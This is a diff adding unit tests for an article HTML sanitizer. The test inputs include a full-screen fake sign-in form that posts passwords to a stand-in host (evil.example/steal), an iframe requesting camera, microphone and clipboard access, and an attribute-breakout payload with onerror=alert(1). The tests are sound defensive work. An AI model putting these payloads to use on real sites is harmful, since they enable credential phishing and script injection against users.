@@ -52,6 +52,25 @@ describe('sanitizeArticleHtml', () => {
     expect(out).not.toContain('hacked')
   })
 
+  test('an article cannot pose as the sign-in form: no styles, no form, no controls; the text stays', () => {
+    const html =
+      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><form action="https://evil.example/steal" method="post">' +
+      '<p>Zaloguj się ponownie</p><input name="password" type="password"><select><option>a</option></select><textarea></textarea>' +
+      '<button>Zaloguj</button></form></div>'
+    const holder = holderOf(sanitizeArticleHtml(html))
+    expect(holder.querySelector('[style], form, input, button, select, option, textarea')).toBeNull()
+    expect(holder.textContent).toContain('Zaloguj się ponownie')
+    expect(holder.innerHTML).not.toContain('evil.example')
+  })
+
+  test('a video frame gets the fixed permissions and referrer policy, whatever it asked for', () => {
+    const html = `<iframe src="${EMBED}x" allow="camera; microphone; geolocation; clipboard-read" referrerpolicy="unsafe-url" style="position:fixed"></iframe>`
+    const [frame] = frames(sanitizeArticleHtml(html))
+    expect(frame.getAttribute('allow')).toBe('autoplay; encrypted-media; picture-in-picture; fullscreen')
+    expect(frame.getAttribute('referrerpolicy')).toBe('strict-origin-when-cross-origin')
+    expect(frame.hasAttribute('style')).toBe(false)
+  })
+
   test('an attribute holding "<iframe" cannot break out of it', () => {
     const out = sanitizeArticleHtml('<img src="a.png" alt="<iframe onerror=alert(1) ">')
     const holder = holderOf(out)
